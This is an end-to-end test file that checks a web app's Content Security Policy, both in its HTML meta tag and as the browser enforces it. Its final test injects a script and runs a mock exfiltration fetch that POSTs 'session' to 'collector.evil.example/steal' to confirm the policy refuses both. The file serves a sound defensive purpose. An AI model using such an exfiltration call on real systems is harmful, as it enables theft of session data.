/*
 * Checks the app's Content Security Policy twice over: as text in the served root document, and as
 * a browser applies it. Pages under watch are opened through openWatched, which joins the
 * violations seen inside the page with the console's reports. Ordinary screens must leave that
 * list empty, while the last test provokes two refusals and must find both, which shows that the
 * watch does notice them.
 */
import type { Browser, Page } from 'playwright-core';

import { startE2eBackEnds, type E2eBackEnds } from './support/back-ends';
import { launchBrowser } from './support/browser';
import { readE2eEnvironment } from './support/e2e-env';

const env = readE2eEnvironment();
let browser: Browser;
let backEnds: E2eBackEnds;

beforeAll(async () => {
  backEnds = await startE2eBackEnds(env);
  browser = await launchBrowser();
});

beforeEach(() => {
  backEnds.auth.reset();
  backEnds.controlPlane.reset();
  backEnds.controlPlane.route('GET', '/v1/auth/sso-policy', () => ({
    body: { required: false, canStartSso: false, emailDomain: 'example.test' },
  }));
});

afterAll(async () => {
  await browser?.close();
  await backEnds?.close();
});

/**
 * The violations are a function because the list keeps growing; call it after the page has done
 * its work and before close.
 */
type PolicyWatch = { page: Page; violations: () => Promise<string[]>; close: () => Promise<void> };

/**
 * A page that records every policy violation it reports, from the very first
 * script on, and every console message about the policy.
 */
async function openWatched(url: string): Promise<PolicyWatch> {
  // Each watch has its own context, so storage and the init script stay apart between tests, and
  // closing the context closes its page too.
  const context = await browser.newContext({ viewport: { width: 1280, height: 900 } });
  // No outside network here; fail such requests at once (they are allowed by the policy).
  await context.route(/^https?:\/\/(?!127\.0\.0\.1)/, (route) => route.abort());
  // Runs in every new document ahead of the page's own scripts. The function is sent to the
  // browser as source and cannot reach variables out here, so the list hangs on window; a full
  // navigation starts a new one.
  await context.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __policyViolations: string[] }).__policyViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) => {
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`);
    });
  });
  const page = await context.newPage();
  const consoleReports: string[] = [];
  // Attached before goto, so reports made while the document loads are kept.
  page.on('console', (message) => {
    if (/Content Security Policy|Refused to/i.test(message.text())) {
      consoleReports.push(message.text());
    }
  });
  await page.goto(url);
  return {
    page,
    // One refusal may appear twice, from the event and from the console, so compare with an empty
    // list or by content, not by count.
    violations: async () => [
      ...(await page.evaluate(
        () => (window as unknown as { __policyViolations: string[] }).__policyViolations,
      )),
      ...consoleReports,
    ],
    close: () => context.close(),
  };
}

test.each([
  ['development', env.appUrl],
  ['production', env.productionAppUrl],
])('the %s build serves its root document with the policy', async (_name, appUrl) => {
  const html = await (await fetch(`${appUrl}/`)).text();
  // Without a meta tag this is undefined, and the first toContain below fails.
  const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1];
  expect(policy).toContain("script-src 'self'");
  // [^;]* cannot cross a semicolon, so an 'unsafe-inline' under a later directive such as
  // style-src does not count.
  expect(policy).not.toMatch(/script-src[^;]*'unsafe-(inline|eval)'/);
  expect(policy).toContain(`connect-src 'self' blob: http://127.0.0.1:${env.controlPlanePort}`);
  // Uploaded covers load from the control plane.
  expect(policy).toMatch(new RegExp(`img-src [^;]*http://127\\.0\\.0\\.1:${env.controlPlanePort}`));
  expect(policy).toContain(`http://127.0.0.1:${env.authServicePort}`);
  // A policy in a meta tag does not govern scripts that come before it, so it has to precede the
  // first one.
  expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'));
});

describe('the app runs under its policy without a violation', () => {
  test.each([
    ['development', env.appUrl],
    ['production', env.productionAppUrl],
  ])('the sign-in page of the %s build, up to a sent code', async (_name, appUrl) => {
    const watch = await openWatched(`${appUrl}/`);
    const { page } = watch;
    await page.getByTestId('mobile-auth-panel').waitFor();
    await page.getByTestId('mobile-welcome-email-button').click();
    await page.getByTestId('mobile-auth-email-input').fill('ada@example.test');
    await page.getByTestId('mobile-auth-email-code-button').click();
    await page.getByText('Check your inbox.', { exact: true }).waitFor();
    // A code on the server's side shows that the request got through connect-src.
    expect(backEnds.auth.lastCode('ada@example.test')).toMatch(/^\d{6}$/);
    await expect(watch.violations()).resolves.toEqual([]);
    await watch.close();
  });

  test.each([
    ['controls gallery', '/dev/controls?layout=both', 'gallery-pane-light'],
    ['avatars gallery', '/dev/avatars', 'gallery-robohash-classic-0-fallback'],
    ['callback screen', '/auth/callback#error=access_denied', 'auth-callback-new-link-button'],
  ])('the %s', async (_name, path, landmark) => {
    const watch = await openWatched(`${env.appUrl}${path}`);
    await watch.page.getByTestId(landmark).first().waitFor();
    // Late requests can break the policy too, so the list is read only once the network is quiet.
    await watch.page.waitForLoadState('networkidle');
    await expect(watch.violations()).resolves.toEqual([]);
    await watch.close();
  });
});

test('the policy is enforced: an injected script and a foreign request are refused', async () => {
  const watch = await openWatched(`${env.productionAppUrl}/`);
  const { page } = watch;
  await page.getByTestId('mobile-auth-panel').waitFor();
  // A string, so the test's compiler leaves the page's code as it is.
  const outcome = await page.evaluate(`(() => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true;';
    document.head.appendChild(script);
    return fetch('https://collector.evil.example/steal', { method: 'POST', body: 'session' }).then(
      () => ({ injected: window.__injected, sent: true }),
      () => ({ injected: window.__injected, sent: false }),
    );
  })()`);
  // openWatched also aborts foreign requests, so sent: false alone would not prove that the policy
  // refused it. The connect-src entry checked below does.
  expect(outcome).toEqual({ injected: undefined, sent: false });
  const violations = await watch.violations();
  expect(violations).toEqual(
    expect.arrayContaining([
      expect.stringMatching(/^script-src-elem inline/),
      expect.stringMatching(/^connect-src https:\/\/collector\.evil\.example/),
    ]),
  );
  await watch.close();
});
